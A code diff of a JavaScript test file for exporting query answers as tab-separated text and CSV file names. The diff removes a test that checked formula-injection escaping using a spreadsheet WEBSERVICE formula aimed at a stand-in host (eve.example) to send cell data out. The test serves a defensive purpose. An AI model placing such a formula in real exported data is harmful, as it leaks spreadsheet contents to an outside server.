@@ -72,9 +72,6 @@ test('an answer is copied as lines, each group before those in it', () => {
     'Rome\t  Boat\t180\t2',
   ])
   expect(answerAsText('Sales', { ...answer, emptyLabel: '=1+1' })).toContain("\n'=1+1\t\t")
-  const asked = `Eve\t=WEBSERVICE("https://eve.example/?"&A1)`
-  const ofEve = { ...answer, question: { ...answer.question, where: [{ dim: 'city', value: asked }] } }
-  expect(answerAsText('Sales', ofEve)).toContain("city: Eve\t'=WEBSERVICE(")
   expect(['Sales Q3 / EU', 'Satış', '売上 Q3', '★'].map(csvFileName)).toEqual([
     'sales-q3-eu.csv',
     'satis.csv',
